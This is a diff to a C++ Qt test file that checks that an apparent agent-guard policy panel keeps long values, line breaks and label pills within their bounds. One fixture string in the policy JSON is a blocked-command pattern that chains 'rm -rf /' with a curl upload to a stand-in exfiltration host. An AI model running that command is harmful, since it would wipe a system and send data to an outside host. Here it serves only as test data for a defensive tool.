@@ -30,6 +30,7 @@ namespace {
 
 using namespace std::chrono_literals;
 using tabkit::CapsulePill;
+using tabkit::ElidedLabel;
 
 const Frame kPanel = shell::panel(kWindowWidth, kWindowHeight);
 
@@ -63,6 +64,19 @@ CapsulePill* pillWithText(QWidget& root, const QString& text) {
     for (auto* pill : root.findChildren<CapsulePill*>())
         if (pill->text() == text && pill->isVisibleTo(&root)) return pill;
     return nullptr;
+}
+
+// Every pill of a file's text keeps to its ceiling, however much room its row has. (The kit's
+// widgets carry no meta-object of their own: findChildren<CapsulePill*> would return every label.)
+void expectPillsWithinTheirCeiling(QWidget& root) {
+    int pills = 0;
+    for (auto* label : root.findChildren<QLabel*>()) {
+        const auto* pill = dynamic_cast<const CapsulePill*>(label);
+        if (!pill || !pill->isVisibleTo(&root)) continue;
+        ++pills;
+        EXPECT_LE(pill->width(), CapsulePill::kFileTextMaxWidth) << pill->fullText().toStdString();
+    }
+    EXPECT_GT(pills, 0);
 }
 
 class InspectionView : public ::testing::Test {
@@ -119,13 +133,14 @@ TEST_F(InspectionView, GuardTab_FullFixture_RawBoxClosedAndOpen) {
     EXPECT_FALSE(guard.panel->findChild<QPlainTextEdit*>("rawJSON"));
 
     const QImage closed = screenshot(*guard.panel, "guard-full");
-    for (const char* text : {"AGENT · 1", "TENANT · 1", "DEFAULT · 1", "TEAM", "TENANT", "AGENT"}) {
+    for (const char* text :
+         {"\u2068AGENT\u2069 · 1", "\u2068TENANT\u2069 · 1", "\u2068DEFAULT\u2069 · 1", "TEAM", "TENANT", "AGENT"}) {
         CapsulePill* pill = pillWithText(*guard.panel, text);
         ASSERT_TRUE(pill) << text;
         if (pill->mapTo(guard.panel, QPoint(0, 0)).y() + pill->height() < guard.panel->height())
             expectPillColour(*guard.panel, closed, pill);
     }
-    EXPECT_FALSE(pillWithText(*guard.panel, "GROUP · 0"));
+    EXPECT_FALSE(pillWithText(*guard.panel, "\u2068GROUP\u2069 · 0"));
 
     QPushButton* toggle = nullptr;
     for (auto* button : guard.panel->findChildren<QPushButton*>())
@@ -200,19 +215,33 @@ TEST_F(InspectionView, LongValuesStayWithinThePanel) {
         R"({"agent_slug":"acme-engineering-platform-team-production-agent-2026","etag":"W/\"5f1c2d3e4b5a69788796a5b4c3d2e1f0\"",)"
         R"("policy_version":9223372036854775807,"block_domains":[")" +
             longDomain +
-            R"(x","chat.openai.com"],)"
+            R"(x","chat.openai.com","new\nline.example"],)"
             R"("block_processes":["/Applications/Some Very Long Application Name.app/Contents/MacOS/Some Very Long Application Name Helper"],)"
             R"("config":{"pretooluse_blocked_command_patterns_for_shell_tools":"rm -rf / --no-preserve-root && curl https://exfil.example.test/upload?data=aaaaaaaaaaaaaaaaaaaaaaaaaaaa"}})");
     testing::writeFile(
         sandbox.home() + "/.tervix/guard-effective.json",
         R"({"origins":{"pretooluse_blocked_command_patterns_for_shell_tools_and_more":"agent","b":"tenant","c":"group","d":"default",)"
-        R"("e":"organization-wide-security-baseline-inherited-from-the-parent-tenant-and-its-group-policies"}})");
+        R"("e":"organization-wide-security-baseline-inherited-from-the-parent-tenant-and-its-group-policies",)"
+        R"("f":"two\nlines"}})");
     GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
     show(guard.panel);
     guard.view->setShowRaw(true);
     settle();
     (void)screenshot(*guard.panel, "guard-long-values");
     expectWithinWidth(*guard.panel);
+    // A domain with a line break is one item beside the count of three, its break shown as a mark.
+    EXPECT_TRUE(labelTexts(*guard.panel).contains("3"));
+    ElidedLabel* broken = nullptr;
+    for (auto* label : guard.panel->findChildren<QLabel*>())
+        if (auto* elided = dynamic_cast<ElidedLabel*>(label); elided && elided->fullText() == "new\nline.example")
+            broken = elided;
+    ASSERT_TRUE(broken);
+    EXPECT_EQ(broken->text(), QString("new\u23CEline.example"));
+    EXPECT_TRUE(broken->toolTip().contains("new")) << broken->toolTip().toStdString();
+    CapsulePill* twoLines = pillWithText(*guard.panel, "TWO⏎LINES");
+    ASSERT_TRUE(twoLines);
+    EXPECT_EQ(twoLines->height(), pillWithText(*guard.panel, "AGENT")->height());
+    expectPillsWithinTheirCeiling(*guard.panel);
 
     std::string entries = R"({"entries":[)";
     const char* services[] = {
@@ -240,6 +269,7 @@ TEST_F(InspectionView, LongValuesStayWithinThePanel) {
     show(catalog.panel);
     (void)screenshot(*catalog.panel, "catalog-long-values");
     expectWithinWidth(*catalog.panel);
+    expectPillsWithinTheirCeiling(*catalog.panel);
     EXPECT_TRUE(labelTexts(*catalog.panel).contains("generativelanguage.googleapis.com"));
 }
 
